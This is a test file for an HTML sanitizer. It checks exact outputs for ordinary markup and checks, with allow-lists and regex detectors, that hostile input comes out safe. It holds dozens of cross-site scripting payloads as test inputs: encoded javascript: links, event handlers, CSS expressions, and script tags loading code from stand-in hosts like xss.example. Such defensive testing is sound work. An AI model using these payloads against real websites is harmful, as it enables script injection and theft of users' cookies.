/*
 * Pins the sanitizer's exact output for ordinary and awkward fragments, then judges hostile input
 * by rules instead of fixed results. One group searches the output for forbidden patterns. The
 * last group takes the output apart with a helper that has its own lists of allowed tags,
 * attributes and addresses, so a sanitizer change that lets something new through in these samples
 * fails until the lists here are changed as well. That helper is first tried on fragments it must
 * reject, since the results after it depend on it.
 */
import { describe, expect, it } from 'vitest';
import { htmlToText } from './html-text';
import { sanitizeHtml } from './sanitize-html';

describe('sanitizeHtml', () => {
  // Each row holds a name, an input and the exact output, so the order of attributes, the closing
  // slash of an image and the form of each escape are pinned too. A link whose address is refused
  // keeps its element, its text and the added rel attribute and loses only the href; in the same
  // way a refused image address leaves an image without a source.
  it.each([
    [
      'keeps formatting',
      '<h2>Life</h2><p>A <em>b</em> <strong>c</strong></p>',
      '<h2>Life</h2><p>A <em>b</em> <strong>c</strong></p>',
    ],
    [
      'keeps Urdu text, and character references as the characters they stand for',
      '<p dir="rtl">حضرت بلالؓ &amp; &nbsp;&#x6C;ﷺ</p>',
      '<p dir="rtl">حضرت بلالؓ &amp; \u00a0lﷺ</p>',
    ],
    ['drops scripts with their content', '<p>a<script>alert(1)</script>b</p>', '<p>ab</p>'],
    ['drops script content spelled to confuse', '<SCRIPT>x</script ><p>ok</p>', '<p>ok</p>'],
    ['drops styles with their content', '<style>p{}</style><p>a</p>', '<p>a</p>'],
    [
      'drops iframes, objects and svg with their content',
      '<iframe src="x">t</iframe><object>o</object><svg><a href="#">s</a></svg>z',
      'z',
    ],
    [
      'drops event handlers and style attributes',
      '<p onclick="x()" style="color:red" class="note">a</p>',
      '<p class="note">a</p>',
    ],
    [
      'drops javascript: links, also when encoded',
      '<a href="javascript:alert(1)">a</a><a href="&#106;avascript:x">b</a><a href=" JaVaScRiPt:x">c</a>',
      '<a rel="nofollow noopener noreferrer">a</a><a rel="nofollow noopener noreferrer">b</a><a rel="nofollow noopener noreferrer">c</a>',
    ],
    [
      'drops data: and protocol-relative links',
      '<a href="data:text/html,x">a</a><a href="//evil.example/">b</a>',
      '<a rel="nofollow noopener noreferrer">a</a><a rel="nofollow noopener noreferrer">b</a>',
    ],
    [
      'keeps web, mail and local links',
      '<a href="https://example.org/a?b=1&amp;c=2">w</a><a href="mailto:a@b.c">m</a><a href="/read/?p=3">l</a>',
      '<a href="https://example.org/a?b=1&amp;c=2" rel="nofollow noopener noreferrer">w</a><a href="mailto:a@b.c" rel="nofollow noopener noreferrer">m</a><a href="/read/?p=3" rel="nofollow noopener noreferrer">l</a>',
    ],
    [
      'keeps local and data images only',
      '<img src="/img/a.png" alt="A" onerror="x"><img src="https://cdn.example/a.png"><img src="data:image/png;base64,AAAA">',
      '<img src="/img/a.png" alt="A" /><img /><img src="data:image/png;base64,AAAA" />',
    ],
    ['turns an h1 into an h2', '<h1>T</h1>', '<h2>T</h2>'],
    ['drops unknown tags but keeps their text', '<font color="red">x</font><blink>y</blink>', 'xy'],
    ['closes what was left open', '<p><strong>a', '<p><strong>a</strong></p>'],
    // As a browser reads it: a stray </p> stands for an empty paragraph.
    ['ignores stray end tags', '</div></p>a</main>', '<p></p>a'],
    ['escapes lone brackets and ampersands', 'a < b > c & d', 'a &lt; b &gt; c &amp; d'],
    [
      'drops comments and declarations',
      '<!-- <script>x</script> --><!doctype html><?php x ?>a',
      'a',
    ],
    ['drops an unfinished tag', 'a<img src=x onerror=alert(1)', 'a'],
    [
      'escapes quotes inside kept attributes',
      '<abbr title="a&quot;b">x</abbr>',
      '<abbr title="a&quot;b">x</abbr>',
    ],
    [
      'is not fooled by prototype names',
      '<constructor toString="x">t</constructor><p constructor="y">u</p>',
      't<p>u</p>',
    ],
  ])('%s', (_name, input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });

  it('leaves nothing that can run, whatever the input', () => {
    // The samples put script where a simple filter may miss it: tags nested inside split tags, a
    // slash in place of a space, a tab or character references within a scheme, spaces around the
    // equals sign of a handler, and markup hidden in a quoted title inside a raw-text element.
    const hostile = [
      '<img src=x onerror=alert(1)>',
      '<svg/onload=alert(1)>',
      '<a href="java\tscript:alert(1)">x</a>',
      '<p style="background:url(javascript:x)">x</p>',
      '<math><mi xlink:href="javascript:x">x</mi></math>',
      '<scr<script>ipt>alert(1)</script>',
      '<<script>script>alert(1)<</script>/script>',
      '<div><iframe srcdoc="<script>x</script>"></iframe></div>',
      '<form action="javascript:x"><button>b</button></form>',
      '<p title="x" onmouseover = "alert(1)">t</p>',
      '<a href="&#x6A;avascript&#58;x">x</a>',
      '<template><script>x</script></template>',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    ];
    for (const input of hostile) {
      // The output is not pinned here, so the sanitizer may drop or escape a sample in whatever
      // way it likes as long as none of the three patterns appears. The input is passed as the
      // message, which names the failing sample in the report.
      const output = sanitizeHtml(input);
      expect(output, input).not.toMatch(/<(script|iframe|svg|math|form|style|object|embed)/i);
      // These patterns scan the whole output, text included. A new sample whose harmless leftover
      // text reads like a handler or a javascript: address would therefore fail here, although
      // unsafeParts below would accept it, as that looks for handlers and addresses only inside
      // tags.
      expect(output, input).not.toMatch(/\son[a-z]+\s*=/i);
      expect(output, input).not.toMatch(/javascript:|style=/i);
    }
  });
});

// Tags vanish without leaving a space, and a script takes its content with it. Both decimal and
// hex references come out as characters, while a reference with an unknown name stays as written.
describe('htmlToText', () => {
  it.each([
    ['<b>Abu</b> Bakr', 'Abu Bakr'],
    ['Sa&#39;d &amp; Sa&#x27;id', "Sa'd & Sa'id"],
    ['<script>x</script>Zayd', 'Zayd'],
    ['&unknown; stays', '&unknown; stays'],
  ])('%s', (input, expected) => {
    expect(htmlToText(input)).toBe(expected);
  });
});

// Every tag left in the output, with its attributes; the sanitiser escapes "<" and ">" in text
// and attribute values, so each one that remains belongs to a tag.
const TAG = /<(\/?)([a-z][a-z0-9]*)((?:\s+[a-z-]+(?:="[^"]*")?)*)\s*\/?>/g;
/**
 * Applied to the attribute part that TAG captures, not to a whole tag. It carries the global flag
 * because matchAll throws without it.
 */
const ATTRIBUTE = /([a-z-]+)(?:="([^"]*)")?/g;
/**
 * Kept by hand instead of being imported from the sanitizer, so that the two lists check each
 * other. There is no h1, because the sanitizer turns it into an h2; an h1 in the output is
 * reported like any other unknown element.
 */
const SAFE_TAGS = new Set(
  'p br hr h2 h3 h4 h5 h6 strong b em i u s small sub sup mark span div bdi blockquote q cite abbr ul ol li dl dt dd figure figcaption table caption thead tbody tfoot tr th td a img'.split(
    ' ',
  ),
);
/**
 * The style attribute and the event handlers are missing on purpose, so either is reported by name
 * even when its value is harmless. rel is here because the sanitizer adds it to links itself.
 */
const SAFE_ATTRIBUTES = new Set(
  'dir lang class title href rel src alt width height start colspan rowspan scope'.split(' '),
);
/**
 * One leading slash passes and two do not, since two would name another host: "/img/a.png" is
 * accepted, "//evil.example/x.png" is reported. A bare relative address such as "xss.htc" matches
 * no form and is reported as well. Data addresses are limited to four bitmap types; svg is left
 * out because it can carry script.
 */
const SAFE_ADDRESS =
  /^(?:https?:\/\/|mailto:|\/(?!\/)|#|data:image\/(?:png|jpeg|gif|webp);base64,)/i;

/** What is wrong with a sanitised fragment: anything but safe tags, attributes and addresses. */
function unsafeParts(output: string): string[] {
  const problems: string[] = [];
  // Uses replace as a walk over the tags: the callback records problems and returns nothing to
  // keep, so that rest ends up as the text between tags. For a paragraph with an onclick handler
  // around "a", it records "attribute onclick" and leaves "a". End tags go through the same name
  // check, so a script element is reported twice.
  const rest = output.replace(TAG, (_tag, _end, name: string, attributes: string) => {
    if (!SAFE_TAGS.has(name)) problems.push(`element ${name}`);
    for (const [, attribute, value = ''] of attributes.matchAll(ATTRIBUTE)) {
      if (!SAFE_ATTRIBUTES.has(attribute)) problems.push(`attribute ${attribute}`);
      // Undoes one layer of escaping before the address is tested. Ampersands come last: in the
      // other order "&amp;quot;" would first become "&quot;" and then a quote, which decodes it
      // twice.
      const decoded = value.replace(/&quot;/g, '"').replace(/&amp;/g, '&');
      if ((attribute === 'href' || attribute === 'src') && !SAFE_ADDRESS.test(decoded)) {
        problems.push(`address ${value}`);
      }
    }
    return '';
  });
  // TAG takes only complete tags with lower-case names and double-quoted values. Anything else
  // that still holds a bracket stays in rest and is reported here, so markup the pattern cannot
  // read counts as a failure and is not passed over. The fragment "a <b" is caught this way,
  // because its tag never closes.
  if (/[<>]/.test(rest)) problems.push(`markup left as is: ${rest}`);
  return problems;
}

describe('sanitizeHtml against filter evasion', () => {
  // Between them the samples reach every kind of report: a forbidden element, a forbidden
  // attribute, a refused address and a leftover bracket. If unsafeParts wrongly returned an empty
  // list for everything, the whole table below would pass without testing anything; these rows
  // would then fail.
  it.each([
    '<script>x</script>',
    '<p onclick="x()">a</p>',
    '<a href="javascript:x">a</a>',
    '<img src="//evil.example/x.png" />',
    '<p style="color:red">a</p>',
    'a <b',
  ])('the check itself catches %s', (unsafe) => {
    // Asks for at least one problem and leaves the wording of the messages free to change.
    expect(unsafeParts(unsafe)).not.toEqual([]);
  });

  // The rows give no expected output. Whatever comes out is accepted if it consists of allowed
  // tags, attributes and addresses, so words left over from broken markup may stay, even text that
  // reads like script, as long as it is plain text. A new sample needs only a name and an input.
  it.each([
    ['remote script', '<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>'],
    [
      'polyglot',
      `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+alert(1)//'>`,
    ],
    ['image with javascript source', `<IMG SRC="javascript:alert('XSS');">`],
    ['unquoted, mixed case', `<IMG SRC=JaVaScRiPt:alert('XSS')>`],
    ['quotes as references', '<IMG SRC=javascript:alert(&quot;XSS&quot;)>'],
    ['grave accents', '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>'],
    ['malformed anchor', '<a onmouseover="alert(document.cookie)">xxs link</a>'],
    ['malformed image', '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>'],
    ['fromCharCode', '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>'],
    ['default source with handler', `<IMG SRC=# onmouseover="alert('xxs')">`],
    ['empty source with handler', `<IMG SRC= onmouseover="alert('xxs')">`],
    ['handler without source', `<IMG onmouseover="alert('xxs')">`],
    ['error handler', '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>'],
    [
      'handler in padded decimal references',
      '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
    ],
    [
      'decimal references',
      '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
    ],
    [
      'decimal references without semicolons',
      '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
    ],
    [
      'hex references without semicolons',
      '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
    ],
    ['embedded tab', `<IMG SRC="jav\tascript:alert('XSS');">`],
    ['encoded tab', `<IMG SRC="jav&#x09;ascript:alert('XSS');">`],
    ['encoded newline', `<a href="jav&#x0A;ascript:alert('XSS');">x</a>`],
    ['encoded carriage return', `<a href="jav&#x0D;ascript:alert('XSS');">x</a>`],
    ['NUL inside the scheme', '<IMG SRC=java\0script:alert("XSS")>'],
    ['spaces and controls before the scheme', `<a href=" &#14;  javascript:alert('XSS');">x</a>`],
    ['non-alphanumeric after the name', '<SCRIPT/XSS SRC="https://xss.example/xss.js"></SCRIPT>'],
    ['punctuation attribute name', '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>'],
    ['extraneous open brackets', '<<SCRIPT>alert("XSS");//\\<</SCRIPT>'],
    ['script never closed', '<SCRIPT SRC=https://xss.example/xss.js?< B >'],
    ['protocol-relative script', '<SCRIPT SRC=//xss.example/.j>'],
    ['half-open image', `<IMG SRC="\`<javascript:alert>\`('XSS')"`],
    ['double open angle bracket', '<iframe src=https://xss.example/scriptlet.html <'],
    ['end of title', '</TITLE><SCRIPT>alert("XSS");</SCRIPT>'],
    ['image input', `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`],
    ['body background', `<BODY BACKGROUND="javascript:alert('XSS')">`],
    ['dynsrc and lowsrc', `<IMG DYNSRC="javascript:alert('XSS')"><IMG LOWSRC="javascript:x">`],
    [
      'list-style image',
      `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
    ],
    ['vbscript', `<IMG SRC='vbscript:msgbox("XSS")'>`],
    ['body onload', `<BODY ONLOAD=alert('XSS')>`],
    ['bgsound', `<BGSOUND SRC="javascript:alert('XSS');">`],
    ['script entity in an attribute', `<BR SIZE="&{alert('XSS')}">`],
    ['style sheet link', `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`],
    ['style import', `<STYLE>@import'https://xss.example/xss.css';</STYLE>`],
    [
      'link header in meta',
      '<META HTTP-EQUIV="Link" Content="<https://xss.example/xss.css>; REL=stylesheet">',
    ],
    [
      'binding in a style',
      '<STYLE>BODY{-moz-binding:url("https://xss.example/xssmoz.xml#xss")}</STYLE>',
    ],
    ['broken-up import', `<STYLE>@im\\port'\\ja\\vasc\\ript:alert("XSS")';</STYLE>`],
    ['expression split by a comment', `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`],
    [
      'expression in an anchor style',
      `exp/*<A STYLE='no\\xss:noxss("*//*");xss:ex/*XSS*//*/*/pression(alert("XSS"))'>`,
    ],
    [
      'style class with a background',
      `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`,
    ],
    ['unknown element with a style', `<XSS STYLE="xss:expression(alert('XSS'))">`],
    ['behaviour file', '<XSS STYLE="behavior: url(xss.htc);">'],
    ['meta refresh', `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`],
    [
      'meta refresh to data',
      '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
    ],
    ['iframe source', `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`],
    ['iframe handler', '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>'],
    ['frameset', `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`],
    [
      'table background',
      `<TABLE BACKGROUND="javascript:alert('XSS')"><TD BACKGROUND="javascript:x">`,
    ],
    ['div background image', `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`],
    [
      'div background in escapes',
      `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">`,
    ],
    ['div expression', `<DIV STYLE="width: expression(alert('XSS'));">`],
    ['conditional comment', `<!--[if gte IE 4]><SCRIPT>alert('XSS');</SCRIPT><![endif]-->`],
    ['base address', `<BASE HREF="javascript:alert('XSS');//">`],
    [
      'object',
      '<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.example/scriptlet.html"></OBJECT>',
    ],
    [
      'embedded svg',
      '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ+YWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4=" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
    ],
    ['svg as a data image', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
    [
      'xml data island',
      `<XML ID="xss"><I><B><IMG SRC="javas<!-- -->cript:alert('XSS')"></B></I></XML><SPAN DATASRC="#xss" DATAFLD="B" DATAFORMATAS="HTML"></SPAN>`,
    ],
    [
      'time namespace',
      '<HTML><BODY><?xml:namespace prefix="t" ns="urn:schemas-microsoft-com:time"><?import namespace="t" implementation="#default#time2"><t:set attributeName="innerHTML" to="XSS<SCRIPT DEFER>alert("XSS")</SCRIPT>"></BODY></HTML>',
    ],
    ['quoted ">" in a script tag', '<SCRIPT a=">" SRC="https://xss.example/xss.js"></SCRIPT>'],
    ['bare "=" in a script tag', '<SCRIPT =">" SRC="https://xss.example/xss.js"></SCRIPT>'],
    ['grave ">" in a script tag', '<SCRIPT a=`>` SRC="https://xss.example/xss.js"></SCRIPT>'],
    [
      'script written in two halves',
      '<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="https://xss.example/xss.js"></SCRIPT>',
    ],
    [
      'javascript link that navigates',
      `<A HREF="javascript:document.location='https://x.example/'">XSS</A>`,
    ],
    [
      'CDATA hiding a noscript',
      '<![CDATA[<noscript>]]><p title="</noscript><img src=x onerror=alert(1)>">',
    ],
  ])('%s', (_name, input) => {
    const output = sanitizeHtml(input);
    // Compared with an empty list, not by length, so that a failure prints the problems found,
    // with the whole output as its message.
    expect(unsafeParts(output), output).toEqual([]);
    // A second pass parses the output as fresh input. If the first pass had joined loose pieces
    // into a new tag, or if text were escaped again on each pass, the two results would differ.
    // Content that is sanitized more than once therefore keeps its form for these samples.
    expect(sanitizeHtml(output), 'sanitising again changes nothing').toBe(output);
  });
});
